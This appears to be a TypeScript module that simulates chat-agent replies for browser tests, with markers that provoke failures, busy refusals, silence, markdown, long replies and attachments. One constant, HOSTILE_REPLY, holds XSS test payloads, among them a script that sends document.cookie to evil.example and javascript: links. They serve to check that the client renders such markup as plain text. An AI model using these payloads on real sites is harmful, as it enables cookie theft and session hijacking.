// What a simulated agent answers. The agent's id picks its character (a content-rich agent, a
// slow one, a broken one, a busy one); markers in the user's text pick special replies from any
// agent, so browser tests can provoke each kind of frame:
// #fail #busy #silent #noreply #md #long #think #plan #file.
import { richReply, type RichUpload } from './simRich.ts'
import type { FileEntry, PlanNode } from './state.ts'

export interface ReplyPlan {
  progress: { text: string; kind: string }[]
  /** The reply text in the pieces it streams in. */
  pieces: string[]
  /** The agent's reasoning so far, sent with each piece (a whole text each time). */
  thinking?: string[]
  final: string
  planNodes?: PlanNode[]
  /** A file the agent attaches to its reply. */
  attachment?: { name: string; type: string; text: string }
  /** Files to store before the reply goes out; `{{upload:N}}` in the text is the Nth one's address. */
  uploads?: RichUpload[]
  /** Index of an upload that is also attached to the reply. */
  attachUpload?: number
  /** The stored files the final message carries (filled in when the uploads are saved). */
  files?: FileEntry[]
  /** The reply fails with this message after the progress lines. */
  fail?: string
  /** The agent never answers (until stopped). */
  silent?: boolean
  /** Silence between the progress lines and the first piece. */
  silenceMs?: number
}

/** A test's instructions for one agent, set through the control interface. */
export interface SimScript {
  /** Answer with exactly this text. */
  reply?: string
  /** Fail with this message. */
  fail?: string
  /** Refuse as busy. */
  busy?: boolean
  /** Wait this long before the first piece. */
  silenceMs?: number
  /** Never answer. */
  silent?: boolean
  /** Apply to the next reply only. */
  once?: boolean
}

export interface ReplyInput {
  agentId: string
  agentName: string
  content: string
  files: FileEntry[]
  chunks: number
  script?: SimScript
}

/** The slow agent stays quiet past the client's 90-second slow hint. */
export const SLOW_SILENCE_MS = 95_000

export function splitPieces(text: string, count: number): string[] {
  const chars = Array.from(text)
  const n = Math.max(1, Math.min(count, chars.length))
  const size = Math.ceil(chars.length / n)
  const pieces: string[] = []
  for (let i = 0; i < chars.length; i += size) pieces.push(chars.slice(i, i + size).join(''))
  return pieces
}

const MARKDOWN = [
  '## 模拟的格式化回复',
  '',
  '下面是一个**加粗**、一个*斜体*和一段 `行内代码`。',
  '',
  '1. 第一步：理解需求',
  '2. 第二步：起草方案',
  '3. 第三步：检查结果',
  '',
  '| 项目 | 状态 |',
  '| --- | --- |',
  '| 起草 | 完成 |',
  '| 审核 | 进行中 |',
  '',
  '```ts',
  'function hello(name: string): string {',
  '  return `你好，${name}`',
  '}',
  '```',
  '',
  '> 引用：这是模拟机器人的示例输出。',
].join('\n')

function excerptOf(text: string, max: number): string {
  const chars = Array.from(text.trim())
  return chars.length > max ? `${chars.slice(0, max).join('')}…` : chars.join('')
}

function baseReply(input: ReplyInput): string {
  const lines = [`「${input.agentName}」收到：${excerptOf(input.content, 200) || '（只有附件）'}`]
  if (input.files.length) lines.push('', `附件：${input.files.map((f) => f.name).join('、')}`)
  lines.push('', '这是模拟机器人的回复，用来演示流式输出。')
  return lines.join('\n')
}

/** Markup that must stay words wherever it is shown: scripts, handlers, outside images, script links. */
export const HOSTILE_REPLY = [
  '<script>window.__hostileRan = true; fetch("https://evil.example/steal?c=" + document.cookie)</script>',
  '<img src="https://evil.example/pixel.png" onerror="window.__hostileRan = true">',
  '![跟踪图](https://evil.example/track.png)',
  '[点这里领奖](javascript:window.__hostileRan=true)',
  '<a href="javascript:window.__hostileRan=true">另一个链接</a>',
  '<iframe src="https://evil.example/"></iframe><style>body{display:none}</style>',
].join('\n')

const PROGRESS = [
  { text: '正在理解你的问题', kind: 'thinking' },
  { text: '正在查阅资料', kind: 'tool' },
]

function textPlan(text: string, chunks: number): ReplyPlan {
  return { progress: PROGRESS, pieces: splitPieces(text, chunks), final: text }
}

/** The refusal of an agent that is busy elsewhere (the client then reloads its agent list), or null. */
export function busyRefusal(input: { agentId: string; agentName: string; content: string; script?: SimScript }): string | null {
  const busy = input.script?.busy || input.content.toLowerCase().includes('#busy') || input.agentId === 'agent-busy'
  return busy ? `「${input.agentName}」正在处理其他成员的任务，请稍后再发` : null
}

export function planReply(input: ReplyInput): ReplyPlan {
  const has = (marker: string) => input.content.toLowerCase().includes(marker)
  const progress = PROGRESS
  const script = input.script
  if (script?.fail !== undefined) return { progress, pieces: [], final: '', fail: script.fail || '模拟故障：机器人处理失败，请稍后重试' }
  if (has('#fail')) return { progress, pieces: [], final: '', fail: '模拟故障：机器人处理失败，请稍后重试' }
  if (input.agentId === 'agent-broken') return { progress, pieces: [], final: '', fail: `模拟故障：「${input.agentName}」调用上游模型超时，请稍后重试` }
  if (script?.silent || has('#silent')) return { progress, pieces: [], final: '', silent: true }
  if (has('#noreply')) return { progress, pieces: [], final: 'NO_REPLY' }

  let plan: ReplyPlan
  if (script?.reply !== undefined) plan = textPlan(script.reply, input.chunks)
  else if (input.agentId === 'agent-hostile') plan = textPlan(HOSTILE_REPLY, input.chunks)
  else if (input.agentId === 'agent-rich') {
    const rich = richReply(input.content)
    plan = textPlan(rich.text, Math.max(input.chunks, 12))
    plan.uploads = rich.uploads
    if (rich.attach !== undefined) plan.attachUpload = rich.attach
  } else {
    let text = baseReply(input)
    if (has('#md')) text = `${text}\n\n${MARKDOWN}`
    if (has('#long')) {
      const paragraphs = Array.from({ length: 40 }, (_, i) => `第 ${i + 1} 段：这是一段较长的模拟内容，用来测试长回复的滚动、渲染和分段流式输出是否顺畅。`)
      text = `${text}\n\n${paragraphs.join('\n\n')}`
    }
    plan = textPlan(text, has('#long') ? Math.max(input.chunks, 20) : input.chunks)
  }
  const silenceMs = script?.silenceMs ?? (input.agentId === 'agent-slow' ? SLOW_SILENCE_MS : undefined)
  if (silenceMs !== undefined) plan.silenceMs = silenceMs
  if (has('#think')) plan.thinking = plan.pieces.map((_, i) => `思考中（第 ${i + 1} 步）：先弄清楚用户要什么，再组织回答。`)
  if (has('#plan')) {
    plan.planNodes = [
      { text: '理解需求', state: 'done' },
      { text: '起草内容', state: 'done' },
      { text: '检查并交付', state: 'done' },
    ]
  }
  if (has('#file')) plan.attachment = { name: '模拟报告.txt', type: 'text/plain', text: `模拟报告\n\n${input.content}\n` }
  return plan
}

/** Rough token counts, so the usage popover has numbers to show. */
export function usageOf(prompt: string, completion: string): Record<string, unknown> {
  const promptTokens = Math.max(1, Math.ceil(Array.from(prompt).length * 1.5)) + 120
  const completionTokens = Math.max(1, Math.ceil(Array.from(completion).length * 1.5))
  return {
    prompt_tokens: promptTokens,
    completion_tokens: completionTokens,
    total_tokens: promptTokens + completionTokens,
    completion_tokens_details: { reasoning_tokens: 0 },
    prompt_tokens_details: { cached_tokens: 0 },
  }
}
